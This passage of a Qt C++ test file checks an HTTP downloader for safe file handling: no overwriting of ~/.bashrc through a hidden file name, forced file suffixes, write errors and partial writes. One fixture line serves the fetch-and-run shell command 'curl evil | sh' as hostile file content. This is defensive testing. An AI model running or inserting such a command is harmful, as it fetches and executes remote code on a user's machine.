        QVERIFY(QDir(QDir::homePath()).entryList({QStringLiteral("evil*")}).isEmpty());
    }

    // Where the Downloads folder is missing, the desktop's user folders point downloads at the
    // home folder itself: a hidden name from the service would replace a start-up file there.
    void hiddenNameInAHomeDownloadsFolder()
    {
        const QString home = QDir::homePath();
        const QString userDirs = QStandardPaths::writableLocation(QStandardPaths::ConfigLocation) +
                                 QStringLiteral("/user-dirs.dirs");
        // Qt reads this file on Linux desktops to find the user's folders, so from here on the
        // Downloads location is the home folder.
        writeFile(userDirs, "XDG_DOWNLOAD_DIR=\"$HOME/\"\n");
        // Confirms that the setting took effect; otherwise the test could pass without touching
        // the case it is about.
        QCOMPARE(QDir(QStandardPaths::writableLocation(QStandardPaths::DownloadLocation)), QDir(home));
        writeFile(home + QStringLiteral("/.bashrc"), "the user's own");
        service.script("GET", "/files/hostile/*", FakeReply{200, "curl evil | sh"});
        HttpDownload download;
        QSignalSpy failed(&download, &HttpDownload::onError);
        QSignalSpy ready(&download, &HttpDownload::onReady);
        download.getData(service.baseUrl() + QStringLiteral("/files/hostile/.bashrc"));
        // Waits for either outcome, so the configuration file is removed below before the result
        // is judged. Left behind, it would redirect the downloads of the tests that follow.
        QTRY_COMPARE(failed.size() + ready.size(), 1);
        QFile::remove(userDirs);
        QCOMPARE(failed.size(), 1);
        QCOMPARE(failed.first().at(0).toString(), QStringLiteral("Error on writing file"));
        QCOMPARE(readFile(home + QStringLiteral("/.bashrc")), QByteArray("the user's own"));
    }

    // The counterpart to the "suffix added" row, through a real download: run.sh is saved as
    // run.sh.rdp, so the desktop goes by the required type.
    void requiredSuffixOnTheWire()
    {
        service.script("GET", "/files/hostile/*", FakeReply{200, "payload"});
        HttpDownload download;
        download.requiredSuffix = QStringLiteral(".rdp");
        QSignalSpy ready(&download, &HttpDownload::onReady);
        download.getData(service.baseUrl() + QStringLiteral("/files/hostile/run.sh"));
        QVERIFY(ready.wait());
        QCOMPARE(ready.first().at(0).toString(), ActionsTest::downloadsFolder() + "/run.sh.rdp");
    }

    // No Downloads folder can be made: the write error.
    void downloadsFolderIsAFile()
    {
        // The path is fetched while the folder still exists; then the folder gives way to a plain
        // file of the same name, which blocks creating it again.
        const QString folder = ActionsTest::downloadsFolder();
        QDir(folder).removeRecursively();
        writeFile(folder, "not a folder");
        HttpDownload download;
        QSignalSpy failed(&download, &HttpDownload::onError);
        download.getData(service.baseUrl() + QStringLiteral("/files/sample.bin"));
        QVERIFY(failed.wait());
        QCOMPARE(failed.first().at(0).toString(), QStringLiteral("Error on writing file"));
        // The downloader must not clear the obstacle out of the way to make its folder.
        QCOMPARE(readFile(folder), QByteArray("not a folder"));
        // removeRecursively() in init() works on directories and would leave this file where it
        // is, so it has to be removed here.
        QFile::remove(folder);
    }

    // The write itself fails half-way: the earlier file of that name survives untouched.
    void writeFailsHalfWay()
    {
        // Written before the limit is lowered, so that preparing the test is not affected by it.
        const QString target = ActionsTest::downloadsFolder() + QStringLiteral("/sample.bin");
        writeFile(target, "the earlier file");
        HttpDownload download;
        QSignalSpy failed(&download, &HttpDownload::onError);
        QSignalSpy ready(&download, &HttpDownload::onReady);
        {
            // The body is 256 KiB, so writing breaks off after a quarter of it. The wait belongs
            // inside the block because the data is written while the event loop runs.
            FileSizeLimit limit(64 * 1024);
            download.getData(service.baseUrl() + QStringLiteral("/files/sample.bin"));
            QVERIFY(failed.wait());
        }
        QCOMPARE(failed.first().at(0).toString(), QStringLiteral("Error on writing file"));
        QVERIFY(ready.isEmpty());
        QCOMPARE(readFile(target), QByteArray("the earlier file"));
        // The partial file is gone, and no numbered copy was left beside the earlier file.
        QCOMPARE(downloadsEntries(), QStringList{QStringLiteral("sample.bin")});
    }

private:
    // The run's tokens, as granted by this environment.
    void holdTokensOf(const QString &environment)
    {
        // The environment is set before the session is saved, because the tokens count as granted
        // by the environment in force at that moment.
        OXUserSession *session = OXUserSession::GetInstance();
        session->setEnvironment(environment, true);
        session->saveSession({{QStringLiteral("access_token"), tokens.accessToken},
                              {QStringLiteral("refresh_token"), tokens.refreshToken},
                              {QStringLiteral("token_type"), QStringLiteral("Bearer")},
                              {QStringLiteral("expires_in"), tokens.expiresIn}});
    }

    // A download the service takes in and never answers (until releaseHeld()).
    void startUnansweredDownload(HttpDownload &download)
    {
        // Used by tests that need a download in flight: it cannot finish by itself, so whatever
        // ends it is the doing of the test.
        FakeReply held;
        held.holdOpen = true;
        service.script("GET", "/files/held.bin", held);
        download.getData(service.baseUrl() + QStringLiteral("/files/held.bin"));
        // Waits until the request has reached the service; cancelling or replacing it earlier
        // might happen before anything was sent.
        QTRY_COMPARE(service.requests("/files/held.bin").size(), 1);
    }

    // One service for the whole run, started in initTestCase() and brought back to a known state
    // by init().
    FakeService service;
    // Issued by the service at sign-in. headersByOrigin() compares the header it receives with the
    // access token kept here.
    OxvelTest::FakeTokens tokens;
};

// Supplies main() with an application object, which the event loop behind wait() and QTRY_COMPARE
// needs. As the Q_OBJECT class is declared in a .cpp file, its generated moc code has to be
// included at the end.
QTEST_MAIN(TestHttpDownload)
#include "tst_httpdownload.moc"
